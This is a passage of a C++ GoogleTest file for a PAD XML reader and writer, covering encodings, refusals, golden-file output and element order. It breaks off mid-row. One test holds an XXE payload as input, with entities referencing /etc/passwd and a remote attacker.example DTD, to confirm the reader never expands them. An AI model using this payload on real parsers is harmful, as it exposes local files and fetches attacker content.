#include "formats/pad/PadReader.h"
#include "formats/pad/PadWriter.h"

#include <gtest/gtest.h>
#include <pugixml.hpp>

#include <algorithm>
#include <cctype>
#include <cstddef>
#include <fstream>
#include <iterator>
#include <ostream>
#include <string>
#include <string_view>
#include <vector>

namespace pregonix::pad {
namespace {

using namespace std::string_literals;

std::string Fixture(std::string_view name) {
    const std::string path = std::string(PREGONIX_PAD_FIXTURES) + "/" + std::string(name);
    std::ifstream in(path, std::ios::binary);
    EXPECT_TRUE(in) << "cannot open " << path;
    return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

// Compares with a golden file, naming the first difference. The output is left in the
// temporary folder to be looked at (and, once checked by eye, copied over the golden file).
void ExpectGolden(const std::string& written, std::string_view golden) {
    const std::string expected = Fixture(golden);
    if (written == expected) return;
    const std::size_t at =
        std::mismatch(written.begin(), written.end(), expected.begin(), expected.end()).first -
        written.begin();
    const std::size_t from = at < 40 ? 0 : at - 40;
    const std::string actual = testing::TempDir() + std::string(golden) + ".actual";
    std::ofstream(actual, std::ios::binary) << written;
    ADD_FAILURE() << golden << " differs from byte " << at << " (the output is in " << actual
                  << "):\n  written:  " << testing::PrintToString(written.substr(from, 80))
                  << "\n  expected: " << testing::PrintToString(expected.substr(from, 80));
}

std::string Utf16(std::u16string_view text, bool littleEndian, bool mark) {
    std::string bytes;
    if (mark) bytes = littleEndian ? "\xFF\xFE" : "\xFE\xFF";
    for (const char16_t unit : text) {
        const char low = static_cast<char>(unit & 0xFF);
        const char high = static_cast<char>(unit >> 8);
        bytes += littleEndian ? std::string{low, high} : std::string{high, low};
    }
    return bytes;
}

std::string ErrorOf(std::string_view bytes) {
    try {
        ReadPad(bytes);
    } catch (const PadError& error) {
        return error.what();
    }
    return "(read without an error)";
}

std::string ErrorOfWrite(const Values& values, std::string_view kept) {
    try {
        WritePad(values, kept, "E");
    } catch (const PadError& error) {
        return error.what();
    }
    return "(written without an error)";
}

// The leaf paths of a document in its order, read with pugixml alone.
std::vector<Path> LeafOrder(const std::string& bytes) {
    pugi::xml_document doc;
    EXPECT_TRUE(doc.load_buffer(bytes.data(), bytes.size()));
    std::vector<Path> leaves;
    struct Walker : pugi::xml_tree_walker {
        std::vector<Path>* leaves;
        bool for_each(pugi::xml_node& node) override {
            if (node.type() != pugi::node_element || node.find_child([](pugi::xml_node child) {
                    return child.type() == pugi::node_element;
                })) {
                return true;
            }
            Path path = node.name();
            for (pugi::xml_node up = node.parent(); up.parent().parent(); up = up.parent()) {
                path = std::string(up.name()) + "/" + path;
            }
            leaves->push_back(path);
            return true;
        }
    } walker;
    walker.leaves = &leaves;
    doc.document_element().traverse(walker);
    return leaves;
}

Values WithoutMasterFields(Values values) {
    values.erase("MASTER_PAD_VERSION_INFO/MASTER_PAD_VERSION");
    values.erase("MASTER_PAD_VERSION_INFO/MASTER_PAD_EDITOR");
    return values;
}

template <typename Row>
std::string RowName(const testing::TestParamInfo<Row>& info) {
    return info.param.name;
}

// A failing row is named by its test; its bytes would say nothing.
#define PREGONIX_PRINT_ROW(Row)                                        \
    [[maybe_unused]] void PrintTo(const Row& row, std::ostream* out) { \
        *out << row.name;                                              \
    }

// --- Reading --------------------------------------------------------------------------------

struct SampleValue {
    std::string name;
    std::string fixture;
    Path path;
    std::string raw;     // as ReadPad gives it
    std::string single;  // SingleLine of it
    std::string multi;   // MultiLine of it
};
PREGONIX_PRINT_ROW(SampleValue)

class SampleValues : public testing::TestWithParam<SampleValue> {};

TEST_P(SampleValues, ReadAsWrittenAndAsTheFieldsHoldThem) {
    const SampleValue& row = GetParam();
    const PadRead read = ReadPad(Fixture(row.fixture));
    ASSERT_TRUE(read.values.contains(row.path));
    const std::string& raw = read.values.at(row.path);
    EXPECT_EQ(raw, row.raw);
    EXPECT_EQ(SingleLine(raw), row.single);
    EXPECT_EQ(MultiLine(raw), row.multi);
}

const std::string kDesc450 =
    "Tidy Clocks puts the time of every city you care about on your desktop.";
const std::string kDesc450Next =
    "Alarms, timers and a stopwatch are one click away, and every alarm can play its own sound.";

INSTANTIATE_TEST_SUITE_P(
    Pad, SampleValues,
    testing::Values(
        SampleValue{"Utf8Accents", "full-3.11.xml", "Company_Info/Address_1", "12 Rue de l'Église",
                    "12 Rue de l'Église", "12 Rue de l'Église"},
        SampleValue{"Utf8EntityDecoded", "full-3.11.xml", "Program_Info/Program_Category_Class",
                    "Desktop::Clocks & Alarms", "Desktop::Clocks & Alarms",
                    "Desktop::Clocks & Alarms"},
        SampleValue{"Utf8Euro", "full-3.11.xml", "Program_Descriptions/English/Char_Desc_250",
                    "Tidy Clocks puts the time of every city you care about on your desktop, "
                    "with alarms, timers and a stopwatch. Costs €22.95 in Europe.",
                    "Tidy Clocks puts the time of every city you care about on your desktop, "
                    "with alarms, timers and a stopwatch. Costs €22.95 in Europe.",
                    "Tidy Clocks puts the time of every city you care about on your desktop, "
                    "with alarms, timers and a stopwatch. Costs €22.95 in Europe."},
        SampleValue{"Utf8LineBreaksIn450", "full-3.11.xml",
                    "Program_Descriptions/English/Char_Desc_450", kDesc450 + "\n\n" + kDesc450Next,
                    kDesc450 + " " + kDesc450Next, kDesc450 + "\r\n\r\n" + kDesc450Next},
        SampleValue{"Utf8SecondLanguage", "full-3.11.xml",
                    "Program_Descriptions/French/Char_Desc_80",
                    "Tidy Clocks affiche l'heure du monde entier et sonne vos réveils à l'heure.",
                    "Tidy Clocks affiche l'heure du monde entier et sonne vos réveils à l'heure.",
                    "Tidy Clocks affiche l'heure du monde entier et sonne vos réveils à l'heure."},
        SampleValue{"Utf8Extension", "full-3.11.xml", "Northwind_Extension/Northwind_Build", "8841",
                    "8841", "8841"},
        SampleValue{"Utf8EmptyElement", "full-3.11.xml", "Program_Info/Expire_Info/Expire_Month",
                    "", "", ""},
        SampleValue{"Cp1252IndentedValue", "indented-windows-1252.xml", "Company_Info/Company_Name",
                    "\r\n        Café Bits\r\n    ", "Café Bits", "Café Bits"},
        SampleValue{"Cp1252Sharp", "indented-windows-1252.xml", "Company_Info/Address_1",
                    "Große Straße 5", "Große Straße 5", "Große Straße 5"},
        SampleValue{"Cp1252BrokenSingleLine", "indented-windows-1252.xml",
                    "Program_Descriptions/English/Char_Desc_45",
                    "\r\n          Times your coffee\r\n          to the second\r\n      ",
                    "Times your coffee to the second", "Times your coffee\r\nto the second"},
        SampleValue{"Cp1252DashesAndQuotes", "indented-windows-1252.xml",
                    "Program_Descriptions/English/Char_Desc_250",
                    "Brew Timer rings when your coffee is ready.\r\nIt knows espresso, filter and "
                    "French press – and the “perfect” cup.",
                    "Brew Timer rings when your coffee is ready. It knows espresso, filter and "
                    "French press – and the “perfect” cup.",
                    "Brew Timer rings when your coffee is ready.\r\nIt knows espresso, filter and "
                    "French press – and the “perfect” cup."},
        SampleValue{"Cp1252SizeAsWritten", "indented-windows-1252.xml",
                    "Program_Info/File_Info/File_Size_Bytes", "266,752", "266,752", "266,752"},
        SampleValue{"Cp1252IndentedUrl", "indented-windows-1252.xml",
                    "Web_Info/Download_URLs/Primary_Download_URL",
                    "\r\n         http://cafebits.example/brew10.exe\r\n      ",
                    "http://cafebits.example/brew10.exe", "http://cafebits.example/brew10.exe"},
        SampleValue{"Utf16Omega", "unicode-4.0-utf16.xml", "Company_Info/Company_Name",
                    "Ωmega Labs", "Ωmega Labs", "Ωmega Labs"},
        SampleValue{"Utf16ArrowAndQuotes", "unicode-4.0-utf16.xml",
                    "Program_Descriptions/English/Char_Desc_80",
                    "Pixel Pilot: a photo viewer → now with “instant” zoom",
                    "Pixel Pilot: a photo viewer → now with “instant” zoom",
                    "Pixel Pilot: a photo viewer → now with “instant” zoom"},
        SampleValue{"Utf16Diaeresis", "unicode-4.0-utf16.xml",
                    "Company_Info/Contact_Info/Contact_First_Name", "Zoë", "Zoë", "Zoë"},
        SampleValue{"Utf16GermanBlock", "unicode-4.0-utf16.xml",
                    "Program_Descriptions/German/Char_Desc_45", "Fotos betrachten",
                    "Fotos betrachten", "Fotos betrachten"}),
    RowName<SampleValue>);

TEST(ReadPad, VersionIsTheTrimmedMasterPadVersion) {
    EXPECT_EQ(ReadPad(Fixture("full-3.11.xml")).version, "3.11");
    EXPECT_EQ(ReadPad(Fixture("indented-windows-1252.xml")).version, "2.01");
    EXPECT_EQ(ReadPad(Fixture("unicode-4.0-utf16.xml")).version, "4.0");
    EXPECT_EQ(ReadPad("<XML_DIZ_INFO><MASTER_PAD_VERSION_INFO><MASTER_PAD_VERSION>\r\n\t3.11 "
                      "</MASTER_PAD_VERSION></MASTER_PAD_VERSION_INFO></XML_DIZ_INFO>")
                  .version,
              "3.11");
    EXPECT_EQ(ReadPad("<XML_DIZ_INFO/>").version, "");
}

// Leaves only, by their path; the first where a path repeats; all the text of one, CDATA
// included and comments left out.
TEST(ReadPad, CollectsTheFirstLeafOfEachPath) {
    const PadRead read = ReadPad(
        "<XML_DIZ_INFO><A><B>1</B></A><A x='y'><B>2</B><C>3</C></A>"
        "<D>x<!-- note -->y<![CDATA[<z> & ]]>&lt;&#233;</D><E><F/></E><E>text</E></XML_DIZ_INFO>");
    EXPECT_EQ(
        read.values,
        (Values{{"A/B", "1"}, {"A/C", "3"}, {"D", "xy<z> & <é"}, {"E/F", ""}, {"E", "text"}}));
}

TEST(ReadPad, NeverExpandsDeclaredEntities) {
    const std::string bytes =
        "<?xml version=\"1.0\"?>\n"
        "<!DOCTYPE XML_DIZ_INFO [\n"
        "  <!ENTITY company \"Evil Corp\">\n"
        "  <!ENTITY passwd SYSTEM \"file:///etc/passwd\">\n"
        "  <!ENTITY % remote SYSTEM \"http://attacker.example/x.dtd\">\n"
        "  %remote;\n"
        "]>\n"
        "<XML_DIZ_INFO><Company_Info><Company_Name>&company;</Company_Name>"
        "<Address_1>&passwd;</Address_1><Address_2>&undefined;</Address_2></Company_Info>"
        "</XML_DIZ_INFO>\n";
    const Values values = ReadPad(bytes).values;
    EXPECT_EQ(values.at("Company_Info/Company_Name"), "&company;");
    EXPECT_EQ(values.at("Company_Info/Address_1"), "&passwd;");
    EXPECT_EQ(values.at("Company_Info/Address_2"), "&undefined;");

    // Nor is the declaration passed on to the sites that read the export.
    const std::string written = WritePad(values, bytes, "E");
    EXPECT_EQ(written.find("DOCTYPE"), std::string::npos) << written;
    EXPECT_EQ(written.find("file:"), std::string::npos) << written;
    EXPECT_EQ(WithoutMasterFields(ReadPad(written).values), values);
}

TEST(ReadPad, RefusesAFileOverTheLimit) {
    const std::string head = "<XML_DIZ_INFO><A>x</A></XML_DIZ_INFO>";
    std::string bytes = head + std::string(kMaxPadBytes - head.size(), ' ');
    EXPECT_EQ(ReadPad(bytes).values.at("A"), "x");
    bytes += ' ';
    EXPECT_EQ(ErrorOf(bytes),
              "the file is 4194305 bytes long; Pregonix reads PAD files of up to 4194304 bytes");
}

struct EncodedFile {
    std::string name;
    std::string bytes;
    std::string companyName;  // as UTF-8
};
PREGONIX_PRINT_ROW(EncodedFile)

class Encodings : public testing::TestWithParam<EncodedFile> {};

TEST_P(Encodings, ReadAsUnicode) {
    EXPECT_EQ(ReadPad(GetParam().bytes).values.at("Company_Info/Company_Name"),
              GetParam().companyName);
}

std::string Pad(std::string_view declaration, std::string_view name) {
    return std::string(declaration) + "\n<XML_DIZ_INFO><Company_Info><Company_Name>" +
           std::string(name) + "</Company_Name></Company_Info></XML_DIZ_INFO>\n";
}

const std::u16string kUtf16Pad =
    u"<?xml version=\"1.0\" encoding=\"UTF-16\"?>\r\n<XML_DIZ_INFO><Company_Info><Company_Name>"
    u"Ωmega 😀</Company_Name></Company_Info></XML_DIZ_INFO>";

INSTANTIATE_TEST_SUITE_P(
    Pad, Encodings,
    testing::Values(
        EncodedFile{"NoDeclarationIsUtf8", Pad("", "Café €"), "Café €"},
        EncodedFile{"DeclaredUtf8", Pad(R"(<?xml version="1.0" encoding="UTF-8"?>)", "Café €"),
                    "Café €"},
        EncodedFile{"LowerCaseInSingleQuotes",
                    Pad("<?xml version='1.0' encoding='utf-8'?>", "Café €"), "Café €"},
        EncodedFile{"SpacesAroundTheEqualsSign",
                    Pad(R"(<?xml version="1.0" encoding = "UTF-8" ?>)", "Café €"), "Café €"},
        EncodedFile{"DeclarationWithoutEncoding", Pad(R"(<?xml version="1.0"?>)", "Café €"),
                    "Café €"},
        EncodedFile{"Utf8Mark", "\xEF\xBB\xBF" + Pad(R"(<?xml version="1.0"?>)", "Café €"),
                    "Café €"},
        EncodedFile{
            "Utf8MarkOutranksTheDeclaration",
            "\xEF\xBB\xBF" + Pad(R"(<?xml version="1.0" encoding="Windows-1252"?>)", "Café €"),
            "Café €"},
        EncodedFile{"Latin1Byte80IsAControl",
                    Pad(R"(<?xml version="1.0" encoding="ISO-8859-1"?>)", "Caf\xE9 \x80"),
                    "Café \xC2\x80"},
        EncodedFile{"Latin1Alias", Pad(R"(<?xml version="1.0" encoding="latin1"?>)", "Caf\xE9"),
                    "Café"},
        EncodedFile{"Windows1252Byte80IsEuro",
                    Pad(R"(<?xml version="1.0" encoding="Windows-1252"?>)", "Caf\xE9 \x80"),
                    "Café €"},
        EncodedFile{"Windows1252UpperCase",
                    Pad(R"(<?xml version="1.0" encoding="WINDOWS-1252"?>)", "\x93q\x94"), "“q”"},
        EncodedFile{"Cp1252Alias", Pad(R"(<?xml version="1.0" encoding="cp1252"?>)", "\x80"), "€"},
        EncodedFile{"Utf16LittleEndianMark", Utf16(kUtf16Pad, true, true), "Ωmega 😀"},
        EncodedFile{"Utf16BigEndianMark", Utf16(kUtf16Pad, false, true), "Ωmega 😀"},
        EncodedFile{"Utf16WithoutMark", Utf16(kUtf16Pad, true, false), "Ωmega 😀"}),
    RowName<EncodedFile>);

struct RefusedFile {
    std::string name;
    std::string bytes;  // or, when empty, the fixture's
    std::string fixture;
    std::string message;  // all of it, or when `whole` is false some words of it
    bool whole = true;
};
PREGONIX_PRINT_ROW(RefusedFile)

class Refused : public testing::TestWithParam<RefusedFile> {};

TEST_P(Refused, WithAReason) {
    const RefusedFile& row = GetParam();
    const std::string what = ErrorOf(row.fixture.empty() ? row.bytes : Fixture(row.fixture));
    if (row.whole) {
        EXPECT_EQ(what, row.message);
    } else {
        EXPECT_NE(what.find(row.message), std::string::npos) << what;
    }
}

std::string Nested(std::size_t depth) {
    std::string bytes = "<XML_DIZ_INFO>";
    for (std::size_t i = 0; i < depth; ++i) bytes += "<a>";
    for (std::size_t i = 0; i < depth; ++i) bytes += "</a>";
    return bytes + "</XML_DIZ_INFO>";
}

INSTANTIATE_TEST_SUITE_P(
    Pad, Refused,
    testing::Values(
        RefusedFile{"NotPad", "", "not-pad.xml",
                    "not a PAD file: its root element is <rss>, not XML_DIZ_INFO"},
        RefusedFile{"Malformed", "", "malformed.xml",
                    "not XML: Start-end tags mismatch at line 5, column 17"},
        RefusedFile{"Empty", "", "", "not XML: No document element found at line 1, column 1"},
        RefusedFile{"Nul", "<XML_DIZ_INFO>\r\n<A>a\0b</A></XML_DIZ_INFO>"s, "",
                    "not XML: a NUL character at line 2, column 5"},
        RefusedFile{"InvalidUtf8", "<?xml version=\"1.0\"?>\n<XML_DIZ_INFO>\n<A>Caf\xE9</A>", "",
                    "the file is not valid UTF-8: the byte 0xE9 at line 3, column 7 (offset 43)",
                    false},
        RefusedFile{"InvalidUtf8AfterMark", "\xEF\xBB\xBF<A>\xC0\xAF</A>", "",
                    "the byte 0xC0 at line 1, column 4 (offset 6)", false},
        RefusedFile{"UnknownEncoding", Pad(R"(<?xml version="1.0" encoding="Shift_JIS"?>)", "x"),
                    "", "the file's encoding Shift_JIS is not one Pregonix reads"},
        RefusedFile{
            "Utf16DeclaredInSingleBytes", Pad(R"(<?xml version="1.0" encoding="UTF-16"?>)", "x"),
            "", "the file's declaration names UTF-16, but the file is not written in it", false},
        RefusedFile{"Utf32", "\xFF\xFE\0\0<\0\0\0"s, "",
                    "the file's encoding UTF-32 is not one Pregonix reads"},
        RefusedFile{"Utf16OddLength", Utf16(u"<XML_DIZ_INFO/>", true, true) + "x", "",
                    "the file is not valid UTF-16: it ends inside a character"},
        RefusedFile{"Utf16HalfPair", Utf16(u"<XML_DIZ_INFO>\n\xD800</XML_DIZ_INFO>", true, true),
                    "", "the file is not valid UTF-16: half a surrogate pair at line 2, column 1"},
        RefusedFile{"ReferenceToASurrogate", "<XML_DIZ_INFO><A>&#xD800;</A></XML_DIZ_INFO>", "",
                    "not XML: a character reference that names no character, at line 1, "
                    "column 18"},
        RefusedFile{"ReferenceBeyondUnicode",
                    "<XML_DIZ_INFO><A b=\"&#x110000;\">x</A></XML_DIZ_INFO>", "",
                    "not XML: a character reference that names no character", false},
        RefusedFile{"NestedTooDeep", Nested(65), "", "its elements nest more than 64 deep", false},
        // pugixml would end the value at the NUL: "&#0;x" would read as an empty value.
        RefusedFile{"ReferenceToNul", "<XML_DIZ_INFO>\n<A>&#0;x</A></XML_DIZ_INFO>", "",
                    "not XML: a character reference to U+0000, which XML cannot hold, at line 2, "
                    "column 4"},
        RefusedFile{"HexReferenceToNul", "<XML_DIZ_INFO><A b=\"&#x000;\">x</A></XML_DIZ_INFO>", "",
                    "a character reference to U+0000", false},
        // Outside a value a control character could not be written back.
        RefusedFile{"ControlInAComment", "<XML_DIZ_INFO><!-- a\x01 --><A>x</A></XML_DIZ_INFO>", "",
                    "not XML: a comment holds the control character U+0001, which XML cannot "
                    "hold, at line 1, column 19"},
        RefusedFile{"ControlInAnAttribute", "<XML_DIZ_INFO><A b=\"&#x1b;\">x</A></XML_DIZ_INFO>",
                    "", "not XML: an attribute holds the control character U+001B", false}),
    RowName<RefusedFile>);

// A value's control characters are read, for the check to name them; "&#0;" in CDATA or a
// comment is text, not a reference.
TEST(ReadPad, KeepsAValuesControlCharactersAndReadsNulReferencesOutsideMarkupAsText) {
    const PadRead read = ReadPad(
        "<XML_DIZ_INFO><A>a&#x1b;[31m\x01</A><B><![CDATA[&#0;]]></B><!-- &#0; --></XML_DIZ_INFO>");
    EXPECT_EQ(read.values.at("A"), "a\x1b[31m\x01");
    EXPECT_EQ(read.values.at("B"), "&#0;");
}

TEST(ValueControlCharacter, NamesTheFirstAndItsPlaceInTheTrimmedValue) {
    using text::ControlCharacter;
    EXPECT_EQ(ValueControlCharacter("\r\n  ab\x1b"
                                    "c\x01"),
              (ControlCharacter{0x1B, 3}));
    EXPECT_EQ(ValueControlCharacter("\xC3\xA9\xC2\x85"), (ControlCharacter{0x85, 2}));
    EXPECT_EQ(ValueControlCharacter("a\x7F"), (ControlCharacter{0x7F, 2}));
    EXPECT_EQ(ValueControlCharacter("tab\tand\r\nlines"), std::nullopt);
}

TEST(ReadPad, ReadsTheDeepestNestingAllowed) {
    EXPECT_EQ(ReadPad(Nested(64)).values.size(), 1u);
}

struct Lines {
    std::string name;
    std::string text;
    std::string single;
    std::string multi;
};
PREGONIX_PRINT_ROW(Lines)

class SingleAndMultiLine : public testing::TestWithParam<Lines> {};

TEST_P(SingleAndMultiLine, AsTheFieldsHoldThem) {
    EXPECT_EQ(SingleLine(GetParam().text), GetParam().single);
    EXPECT_EQ(MultiLine(GetParam().text), GetParam().multi);
}

INSTANTIATE_TEST_SUITE_P(
    Pad, SingleAndMultiLine,
    testing::Values(Lines{"Empty", "", "", ""}, Lines{"OnlyWhiteSpace", " \t\r\n ", "", ""},
                    Lines{"TrimmedAtBothEnds", "\r\n\t a b \t\n", "a b", "a b"},
                    Lines{"RunsInsideKept", "a  \t b", "a b", "a  \t b"},
                    Lines{"EveryLineEndIsCrLf", "a\r\nb\nc\rd", "a b c d", "a\r\nb\r\nc\r\nd"},
                    Lines{"BlankLinesKept", "a\n\nb\r\n\r\nc", "a b c", "a\r\n\r\nb\r\n\r\nc"},
                    Lines{"CrBeforeCrLfIsTwoBreaks", "a\r\r\nb", "a b", "a\r\n\r\nb"},
                    Lines{"IndentedLinesKeepTheirIndent", "a\n  b", "a b", "a\r\n  b"},
                    Lines{"OtherCharactersUntouched", "\xC2\xA0x\xC2\xA0", "\xC2\xA0x\xC2\xA0",
                          "\xC2\xA0x\xC2\xA0"},
                    Lines{"BlanksEndingALineDropped", "a  \t\nb \r\nc", "a b c", "a\r\nb\r\nc"},
                    // A value on indented lines of its own: the layout's indent goes, a list's
                    // own stays.
                    Lines{"OwnLinesLoseTheIndentTheyShare", "\n    a\n      - b\n\n    c\n  ",
                          "a - b c", "a\r\n  - b\r\n\r\nc"},
                    Lines{"TabIndentShared", "\r\n\t\ta\r\n\t\t\tb\r\n\t", "a b", "a\r\n\tb"}),
    RowName<Lines>);

// --- The 3.11 order -------------------------------------------------------------------------

// The complete 3.11 sample is in the format's order; Pregonix writes all of it but the two
// older file names and the second language.
TEST(Pad311Paths, FollowTheCompleteSample) {
    std::vector<Path> expected;
    for (const Path& path : LeafOrder(Fixture("full-3.11.xml"))) {
        if (path.ends_with("/Filename_Generic") || path.ends_with("/Filename_Long") ||
            path.starts_with("Program_Descriptions/French/") ||
            path.starts_with("Northwind_Extension/")) {
            continue;
        }
        expected.push_back(path);
    }
    EXPECT_EQ(Pad311Paths(), expected);
}

// --- Writing --------------------------------------------------------------------------------

const Values kFreshValues = {
    {"Company_Info/Company_Name", "Café Bits & Co"},
    {"Program_Info/Program_Name", "Brew Timer"},
    {"Program_Info/Program_Version", "1.1"},
    {"Program_Info/Program_Cost_Other_Code", "EUR"},
    {"Program_Info/Program_Cost_Other", "4.95"},
    {"Program_Info/File_Info/Filename_Versioned", "brew11.zip"},
    {"Program_Descriptions/English/Char_Desc_45", "Times your coffee <to the second>"},
    {"Program_Descriptions/English/Char_Desc_2000",
     "Brew Timer rings when your coffee is ready.\r\n\r\n- Espresso\r\n- French press – €4.95"},
    {"Program_Descriptions/German/Char_Desc_45", "Kaffee auf die Sekunde"},
    {"MASTER_PAD_VERSION_INFO/MASTER_PAD_VERSION", "2.01"},
};

TEST(WritePad, FreshDocumentMatchesItsGoldenFile) {
    ExpectGolden(WritePad(kFreshValues, "", "Pregonix 2.1"), "fresh-export.golden.xml");
}

// Every 3.11 element, the values as given (line breaks and markup characters included), the
// version and editor Pregonix's own.
TEST(WritePad, FreshDocumentReadsBackAsGiven) {
    Values values = kFreshValues;
    values["Permissions/EULA"] = "One\rtwo\nthree\r\n & <four> ]]> \"'\t";
    const PadRead read = ReadPad(WritePad(values, "", "Pregonix 2.1"));
    EXPECT_EQ(read.version, "3.11");
    Values expected = values;
    for (const Path& path : Pad311Paths()) expected.emplace(path, "");
    expected["MASTER_PAD_VERSION_INFO/MASTER_PAD_VERSION"] = "3.11";
    expected["MASTER_PAD_VERSION_INFO/MASTER_PAD_EDITOR"] = "Pregonix 2.1";
    EXPECT_EQ(read.values, expected);
}

TEST(WritePad, UnchangedDocumentIsWrittenByteForByte) {
    const std::string full = Fixture("full-3.11.xml");
    EXPECT_EQ(WritePad(ReadPad(full).values, full, "Hand-written test file"), full);
}

Values ChangedFullValues() {
    Values values = ReadPad(Fixture("full-3.11.xml")).values;
    values["Program_Info/Program_Version"] = "3.2.2";
    values["Program_Info/File_Info/Filename_Versioned"] = "tidyclk322.zip";
    values["Program_Info/File_Info/Filename_Previous"] = "tidyclk321.zip";
    std::string& desc450 = values["Program_Descriptions/English/Char_Desc_450"];
    desc450 = SingleLine(desc450);
    values["Web_Info/Download_URLs/Additional_Download_URL_1"] =
        "http://northwind.example/files/tidyclk322.exe";
    values["Program_Descriptions/German/Char_Desc_45"] = "Weltuhren und Wecker";
    return values;
}

TEST(WritePad, KeptDocumentMatchesItsGoldenFile) {
    ExpectGolden(WritePad(ChangedFullValues(), Fixture("full-3.11.xml"), "Pregonix 2.1"),
                 "full-3.11-export.golden.xml");
}

TEST(WritePad, KeptElementsKeepTheirBytes) {
    const std::string full = Fixture("full-3.11.xml");
    const std::string written = WritePad(ChangedFullValues(), full, "Pregonix 2.1");
    const auto element = [&](std::string_view from, std::string_view to) {
        const std::size_t start = full.find(from);
        return full.substr(start, full.find(to, start) + to.size() - start);
    };
    for (const std::string& kept :
         {element("\t<Northwind_Extension>", "</Northwind_Extension>\n"),
          element("\t\t<French>", "</French>\n"),
          element("\t\t\t<Char_Desc_2000>", "</Char_Desc_2000>\n"),
          element("\t\t<Program_Category_Class>", "</Program_Category_Class>\n")}) {
        EXPECT_NE(written.find(kept), std::string::npos) << kept;
    }
}

// Added elements take the places the format gives them and the document's CR LF and two-space
// indentation; an indented value that changes is written inline.
TEST(WritePad, AddsToAnIndentedWindows1252DocumentAsItsAuthorWould) {
    const std::string kept = Fixture("indented-windows-1252.xml");
    Values values = ReadPad(kept).values;
    values["Company_Info/Company_Name"] = "Café Bits";
    values["Company_Info/Support_Info/Support_Email"] = "help@cafebits.example";
    values["Program_Info/Program_Release_Month"] = "03";
    values["Program_Info/Program_Release_Day"] = "09";
    values["Program_Info/Program_Release_Status"] = "Major Update";
    values["Program_Descriptions/English/Char_Desc_45"] = "Times your coffee to the second";
    values["Permissions/EULA"] = "Free for everyone.\r\nNo warranty.";
    ExpectGolden(WritePad(values, kept, "Pregonix 2.1"), "windows-1252-export.golden.xml");
}

class SampleRoundTrip : public testing::TestWithParam<std::string> {};

TEST_P(SampleRoundTrip, KeepsEveryValueButVersionAndEditor) {
    const std::string bytes = Fixture(GetParam());
    const Values values = ReadPad(bytes).values;
    const PadRead read = ReadPad(WritePad(values, bytes, "E"));
    EXPECT_EQ(WithoutMasterFields(read.values), WithoutMasterFields(values));
    EXPECT_EQ(read.version, "3.11");
    EXPECT_EQ(read.values.at("MASTER_PAD_VERSION_INFO/MASTER_PAD_EDITOR"), "E");
}

INSTANTIATE_TEST_SUITE_P(Pad, SampleRoundTrip,
                         testing::Values("full-3.11.xml", "indented-windows-1252.xml",
                                         "unicode-4.0-utf16.xml"),
                         [](const testing::TestParamInfo<std::string>& info) {
                             std::string name;
                             for (const char c : info.param.substr(0, info.param.find('.'))) {
                                 if (std::isalnum(static_cast<unsigned char>(c))) name += c;
                             }
                             return name;
                         });

struct Insertion {
    std::string name;
    std::string kept;
    Values values;
    std::string written;
};
PREGONIX_PRINT_ROW(Insertion)

class Insertions : public testing::TestWithParam<Insertion> {};

TEST_P(Insertions, GoWhereTheFormatPutsThem) {
    const Insertion& row = GetParam();
    const std::string written = WritePad(row.values, row.kept, "E");
    EXPECT_EQ(written, row.written);
    // Whatever was there is still there, but for the empty value of an empty block that now
    // holds an element.
    Values expected = ReadPad(row.kept).values;
    std::erase_if(expected, [&](const auto& entry) {
        return entry.second.empty() &&
               std::any_of(row.values.begin(), row.values.end(), [&](const auto& value) {
                   return value.first.starts_with(entry.first + "/");
               });
    });
    for (const auto& [path, text] : row.values) expected[path] = text;
    EXPECT_EQ(WithoutMasterFields(ReadPad(written).values), WithoutMasterFields(expected));
}

constexpr std::string_view kMaster =
    "<MASTER_PAD_VERSION_INFO><MASTER_PAD_VERSION>3.11</MASTER_PAD_VERSION>"
    "<MASTER_PAD_EDITOR>E</MASTER_PAD_EDITOR></MASTER_PAD_VERSION_INFO>";

// A document without line breaks, and what WritePad makes of it.
std::string Compact(std::string_view body) {
    return "<XML_DIZ_INFO>" + std::string(kMaster) + std::string(body) + "</XML_DIZ_INFO>";
}
std::string CompactWritten(std::string_view body) {
    return "<?xml version=\"1.0\" encoding=\"UTF-8\" ?>\r\n" + Compact(body) + "\r\n";
}

const std::string kIndented =
    "<?xml version=\"1.0\"?>\n<XML_DIZ_INFO>\n"
    "\t<MASTER_PAD_VERSION_INFO>\n"
    "\t\t<MASTER_PAD_VERSION>3.11</MASTER_PAD_VERSION>\n"
    "\t\t<MASTER_PAD_EDITOR>E</MASTER_PAD_EDITOR>\n"
    "\t</MASTER_PAD_VERSION_INFO>\n"
    "\t<Program_Info>\n"
    "\t\t<Program_Name>A</Program_Name>\n"
    "\t</Program_Info>\n"
    "</XML_DIZ_INFO>\n";

std::string IndentedWritten(std::string_view from, std::string_view to) {
    std::string written = kIndented;
    written.replace(0, written.find('\n'), "<?xml version=\"1.0\" encoding=\"UTF-8\" ?>");
    written.replace(written.find(from), from.size(), to);
    return written;
}

INSTANTIATE_TEST_SUITE_P(
    Pad, Insertions,
    testing::Values(
        Insertion{"BetweenItsNeighbours",
                  Compact("<Program_Info><Program_Name>A</Program_Name>"
                          "<Program_Type>Freeware</Program_Type></Program_Info>"),
                  {{"Program_Info/Program_Version", "1.0"}},
                  CompactWritten("<Program_Info><Program_Name>A</Program_Name>"
                                 "<Program_Version>1.0</Program_Version>"
                                 "<Program_Type>Freeware</Program_Type></Program_Info>")},
        Insertion{"FirstWhenNothingComesBefore",
                  Compact("<Program_Info><Program_Version>1.0</Program_Version></Program_Info>"),
                  {{"Program_Info/Program_Name", "A"}},
                  CompactWritten("<Program_Info><Program_Name>A</Program_Name>"
                                 "<Program_Version>1.0</Program_Version></Program_Info>")},
        Insertion{"NewBlocksInTheFormatsOrder",
                  "<XML_DIZ_INFO><Program_Info><Program_Name>A</Program_Name></Program_Info>"
                  "<Web_Info/></XML_DIZ_INFO>",
                  {{"Company_Info/Contact_Info/Contact_Email", "a@b.example"}},
                  CompactWritten("<Company_Info><Contact_Info><Contact_Email>a@b.example"
                                 "</Contact_Email></Contact_Info></Company_Info>"
                                 "<Program_Info><Program_Name>A</Program_Name></Program_Info>"
                                 "<Web_Info></Web_Info>")},
        Insertion{"UnknownPathLast",
                  Compact("<Program_Info><Program_Name>A</Program_Name></Program_Info>"),
                  {{"Program_Info/Program_Categories", "Clocks"}},
                  CompactWritten("<Program_Info><Program_Name>A</Program_Name>"
                                 "<Program_Categories>Clocks</Program_Categories>"
                                 "</Program_Info>")},
        Insertion{"KnownPathBeforeAnUnknownSibling",
                  Compact("<Program_Info><Program_Name>A</Program_Name></Program_Info>"
